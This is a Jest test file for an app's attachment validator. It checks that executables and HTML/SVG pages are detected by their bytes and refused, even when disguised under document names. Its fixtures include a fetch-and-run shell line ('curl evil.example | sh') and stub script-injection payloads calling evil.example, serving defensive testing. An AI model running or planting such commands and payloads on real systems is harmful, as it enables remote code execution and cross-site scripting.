import {
  checkAttachment,
  MAX_ATTACHMENT_BYTES,
  readFileKind,
  type PendingAttachment,
} from './attachmentRules';

const bytes = (...parts: (string | number[])[]): Uint8Array =>
  new Uint8Array(
    parts.flatMap((part) =>
      typeof part === 'string' ? [...part].map((char) => char.charCodeAt(0)) : part,
    ),
  );

// A text in UTF-16 with its byte-order mark.
const utf16 = (order: 'le' | 'be', text: string): Uint8Array =>
  bytes(
    order === 'le' ? [0xff, 0xfe] : [0xfe, 0xff],
    [...text].flatMap((char) => {
      const code = char.charCodeAt(0);
      return order === 'le' ? [code & 0xff, code >> 8] : [code >> 8, code & 0xff];
    }),
  );

const CONTENT = {
  pdf: bytes('%PDF-1.7\n%âãÏÓ'),
  jpeg: bytes([0xff, 0xd8, 0xff, 0xe0, 0, 0x10], 'JFIF'),
  png: bytes([0x89], 'PNG', [0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d], 'IHDR'),
  gif: bytes('GIF89a', [1, 0, 1, 0]),
  bmp: bytes('BM', [0x3a, 0, 0, 0, 0, 0, 0, 0, 0x36, 0]),
  tiff: bytes([0x49, 0x49, 0x2a, 0], [8, 0, 0, 0]),
  heic: bytes([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0], 'mif1heic'),
  office: bytes([0xd0, 0xcf, 0x11, 0xe0, 0xa1, 0xb1, 0x1a, 0xe1]),
  zip: bytes('PK', [3, 4, 0x14, 0]),
  rtf: bytes('{\\rtf1\\ansi'),
  text: bytes('Dear nurse,\r\nplease see the scan.\t'),
  csv: bytes([0xef, 0xbb, 0xbf], 'date,amount\n2026-01-05,"12.50"'),
  utf16: bytes([0xff, 0xfe], 'H', [0], 'i', [0]),
  webPage: bytes('  <!DOCTYPE html><html><script>steal()</script>'),
  windowsProgram: bytes('MZ', [0x90, 0, 3, 0, 0, 0, 4, 0]),
  linuxProgram: bytes([0x7f], 'ELF', [2, 1, 1]),
  macProgram: bytes([0xcf, 0xfa, 0xed, 0xfe, 7, 0, 0, 1]),
  script: bytes('#!/bin/sh\ncurl evil.example | sh'),
  binary: bytes([0, 1, 2, 3, 4, 5]),
};

/** Reads from the given bytes as a file would, and counts the bytes asked for. */
const fileOf = (content: Uint8Array) => {
  const reads: number[] = [];
  const read = (offset: number, length: number) => {
    reads.push(length);
    return Promise.resolve(content.slice(offset, offset + length));
  };
  return { read, reads };
};

const kindOf = (content: Uint8Array) => readFileKind(fileOf(content).read);

const blanks = (count: number, blank = ' ') => blank.repeat(count);

const file = (name: string, type = 'application/pdf', size = 1000): PendingAttachment => ({
  name,
  uri: `file:///${name}`,
  type,
  size,
});

const five = ['a', 'b', 'c', 'd', 'e'].map((name) => file(`${name}.pdf`));
const PDF = CONTENT.pdf;

// A file that cannot be read has no content here.
const outcome = async (
  candidate: PendingAttachment | undefined,
  pending: readonly PendingAttachment[],
  content: Uint8Array | undefined,
) => {
  const result = checkAttachment(candidate, pending, content && (await kindOf(content)));
  return result.kind === 'error' ? result.error.title : result.kind;
};

describe('readFileKind', () => {
  it.each([
    ['a Windows program', CONTENT.windowsProgram],
    ['a Linux program', CONTENT.linuxProgram],
    ['a Mac program', CONTENT.macProgram],
    ['a script', CONTENT.script],
  ])('%s is a program', async (_case, content) => {
    expect(await kindOf(content)).toBe('executable');
  });

  it.each([
    ['a page after blanks', CONTENT.webPage],
    ['a drawing', bytes('<svg onload="steal()">')],
    ['a saved page', bytes('<!-- saved page -->\n<html><body>')],
    ['a picture tag', bytes('<img src=x onerror="steal()">')],
    ['a link after a mark', bytes([0xef, 0xbb, 0xbf], '\n  <a href="https://evil.example">')],
    ['a UTF-16 page', utf16('le', '<script>steal()</script>')],
    ['a big-endian UTF-16 page', utf16('be', '  <!DOCTYPE html><html>')],
    ['an XML drawing', bytes('<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg">')],
    ['upper case', bytes('<HTML>')],
    ['a head', bytes('<head><title>Statement</title>')],
    ['a body', bytes('<body onload="steal()">')],
    ['a frame', bytes('<iframe src="https://evil.example">')],
    ['a style', bytes('<style>body{}</style>')],
    ['an object', bytes('<object data="x.swf">')],
    ['a page behind 200 blanks', bytes(blanks(200), '<script>steal()</script>')],
    ['a page behind lines and tabs', bytes(blanks(700, '\r\n\t'), '<html>')],
    ['a tag split between two reads', bytes(blanks(508), '<!DOCTYPE html>')],
    ['a UTF-16 page behind blanks', utf16('le', `${blanks(1000)}<html><script>`)],
    ['a page behind three megabytes of blanks', bytes(blanks(3 << 20), '<html>')],
  ])('%s is a web page', async (_case, content) => {
    expect(await kindOf(content)).toBe('webPage');
  });

  it.each([
    ['a PDF', CONTENT.pdf],
    ['a JPEG', CONTENT.jpeg],
    ['a PNG', CONTENT.png],
    ['a GIF', CONTENT.gif],
    ['a bitmap', CONTENT.bmp],
    ['a TIFF', CONTENT.tiff],
    ['a HEIC photo', CONTENT.heic],
    ['an old Office file', CONTENT.office],
    ['a zip archive', CONTENT.zip],
    ['an RTF letter', CONTENT.rtf],
    ['a text', CONTENT.text],
    ['a CSV with a mark', CONTENT.csv],
    ['a UTF-16 text', CONTENT.utf16],
    ['binary bytes', CONTENT.binary],
    ['an empty file', new Uint8Array(0)],
    ['only blanks', bytes(blanks(2000))],
    ['a text behind blanks', bytes(blanks(600), 'Dear nurse')],
    ['a text of two letters of a bitmap', bytes('BMW invoice for the rental car')],
    ['a big-endian UTF-16 text', utf16('be', 'Hello nurse')],
    ['a heart and a lone bracket', bytes('<3 to the team, and a <b at the end')],
    ['an address in brackets', bytes('Reach me at <maya.torres@example.com>')],
    // A name in angle brackets is no tag a browser knows.
    ['a quoted e-mail', bytes('<John Smith> wrote:\n> Is the visit covered?')],
    ['a name first', bytes('<Maya> the bill is attached')],
    ['a name after blanks', bytes('  <nurse-line> call back after 5')],
    ['names like tags', bytes('<bob/> and <html5 notes>')],
  ])('%s is neither', async (_case, content) => {
    expect(await kindOf(content)).toBe('other');
  });

  it.each([
    ['a large PDF', bytes('%PDF-1.7\n', blanks(5 << 20)), 1],
    ['a text behind a few blanks', bytes(blanks(20), 'Dear nurse,', blanks(5 << 20)), 1],
    ['a page behind a long run of blanks', bytes(blanks(4000), '<html>', blanks(5 << 20)), 4],
  ])('reads %s no further than the text after the blanks', async (_case, content, count) => {
    const { read, reads } = fileOf(content);
    await readFileKind(read);
    expect(reads).toHaveLength(count);
  });
});

describe('attaching a file', () => {
  it.each([
    ['a PDF', file('letter.pdf'), [], PDF, 'add'],
    ['a PNG photo', file('photo.png', 'image/png'), [], CONTENT.png, 'add'],
    ['a JPEG under "image/jpg"', file('IMG_1.JPG', 'image/jpg'), [], CONTENT.jpeg, 'add'],
    ['a TIFF scan', file('scan.tif', 'image/tif'), [], CONTENT.tiff, 'add'],
    ['a GIF', file('card.gif', 'image/gif'), [], CONTENT.gif, 'add'],
    ['a bitmap', file('card.bmp', 'image/bmp'), [], CONTENT.bmp, 'add'],
    ['an old Word file', file('form.doc', 'application/msword'), [], CONTENT.office, 'add'],
    [
      'a spreadsheet',
      file('bills.xlsx', 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet'),
      [],
      CONTENT.zip,
      'add',
    ],
    ['an RTF letter', file('note.rtf', 'application/rtf'), [], CONTENT.rtf, 'add'],
    ['a text note', file('note.txt', 'text/plain'), [], CONTENT.text, 'add'],
    [
      'a quoted e-mail',
      file('reply.txt', 'text/plain'),
      [],
      bytes('<John Smith> wrote:\n> See you Monday'),
      'add',
    ],
    ['a CSV with a byte-order mark', file('bills.csv', 'text/csv'), [], CONTENT.csv, 'add'],
    ['a name without an ending', file('scan'), [], PDF, 'add'],
    [
      'a file of exactly the limit',
      file('big.pdf', 'application/pdf', MAX_ATTACHMENT_BYTES),
      [],
      PDF,
      'add',
    ],
    [
      'a file whose size the picker does not tell',
      { name: 'x.pdf', uri: 'u', type: 'application/pdf' },
      [],
      PDF,
      'add',
    ],
    [
      'a file whose size the picker tells as 0',
      { name: 'x.pdf', uri: 'u', type: 'application/pdf', size: 0 },
      [],
      PDF,
      'add',
    ],
    ['a file that cannot be read', file('gone.pdf'), [], undefined, 'add'],
    ['an empty file', file('blank.pdf', 'application/pdf', 0), [], new Uint8Array(0), 'add'],
    [
      'an empty file the picker tells a size of',
      file('blank.pdf', 'application/pdf', 1200),
      [],
      new Uint8Array(0),
      'add',
    ],
    ['nothing picked', undefined, [], undefined, 'ignore'],
    ['a file without a name', file(''), [], PDF, 'ignore'],
    [
      'a zip archive',
      file('all.zip', 'application/zip'),
      [],
      CONTENT.zip,
      'screens.newMessage.invalidFileError.title',
    ],
    [
      'a file without a type',
      { name: 'x', uri: 'u' },
      [],
      PDF,
      'screens.newMessage.invalidFileError.title',
    ],
    [
      'a file one byte over the limit',
      file('huge.pdf', 'application/pdf', MAX_ATTACHMENT_BYTES + 1),
      [],
      PDF,
      'screens.newMessage.maxSizeFileError.title',
    ],
    [
      'a program one byte over the limit',
      file('huge.pdf', 'application/pdf', MAX_ATTACHMENT_BYTES + 1),
      [],
      CONTENT.windowsProgram,
      'screens.newMessage.invalidFileError.title',
    ],
    [
      'a second file of the same name',
      file('a.pdf'),
      [file('a.pdf')],
      PDF,
      'screens.newMessage.duplicateFileError.title',
    ],
    ['a sixth file', file('f.pdf'), five, PDF, 'screens.newMessage.maxAttachmentsError.title'],
    [
      'a sixth file of a wrong type',
      file('f.exe', 'application/x-msdownload'),
      five,
      CONTENT.windowsProgram,
      'screens.newMessage.invalidFileError.title',
    ],
  ] as const)('%s: %s', async (_case, candidate, pending, content, expected) => {
    expect(await outcome(candidate, pending, content)).toBe(expected);
  });

  it.each([
    ['a Windows program renamed .pdf', file('refund.pdf'), CONTENT.windowsProgram],
    ['a Linux program renamed .png', file('x-ray.png', 'image/png'), CONTENT.linuxProgram],
    ['a Mac program renamed .jpg', file('scan.jpg', 'image/jpeg'), CONTENT.macProgram],
    ['a shell script renamed .txt', file('note.txt', 'text/plain'), CONTENT.script],
    ['a web page renamed .pdf', file('statement.pdf'), CONTENT.webPage],
    ['a web page renamed .txt', file('note.txt', 'text/plain'), CONTENT.webPage],
    ['a web page renamed .csv', file('bills.csv', 'text/csv'), CONTENT.webPage],
    [
      'a web page after a comment, named .txt',
      file('note.txt', 'text/plain'),
      bytes('<!-- x --><iframe src="https://evil.example">'),
    ],
    [
      'a UTF-16 web page named .txt',
      file('note.txt', 'text/plain'),
      utf16('le', '<img src=x onerror="steal()">'),
    ],
    [
      'a page behind 200 blanks, named .txt',
      file('note.txt', 'text/plain'),
      bytes(blanks(200), '<html><script>steal()</script>'),
    ],
  ])('refuses %s as an invalid type', async (_case, candidate, content) => {
    expect(await outcome(candidate, [], content)).toBe('screens.newMessage.invalidFileError.title');
  });

  // Only programs and pages are judged by their bytes; the rest by the type the picker tells.
  it.each([
    ['a HEIC photo named .jpg', file('IMG_2.jpg', 'image/jpeg'), CONTENT.heic],
    ['a PNG named .jpg', file('photo.jpg', 'image/jpeg'), CONTENT.png],
    ['a PDF whose name says .png', file('scan.png'), CONTENT.pdf],
    ['a PDF sent as a Word file', file('form.doc', 'application/msword'), CONTENT.pdf],
    ['a zip archive named .docx', file('form.docx', 'application/msword'), CONTENT.zip],
    ['binary bytes named .txt', file('log.txt', 'text/plain'), CONTENT.binary],
  ])('accepts %s', async (_case, candidate, content) => {
    expect(await outcome(candidate, [], content)).toBe('add');
  });

  it('names the duplicate in its error', () => {
    expect(checkAttachment(file('a.pdf'), [file('a.pdf')], 'other')).toEqual({
      kind: 'error',
      error: {
        title: 'screens.newMessage.duplicateFileError.title',
        values: { fileName: 'a.pdf' },
      },
    });
  });
});
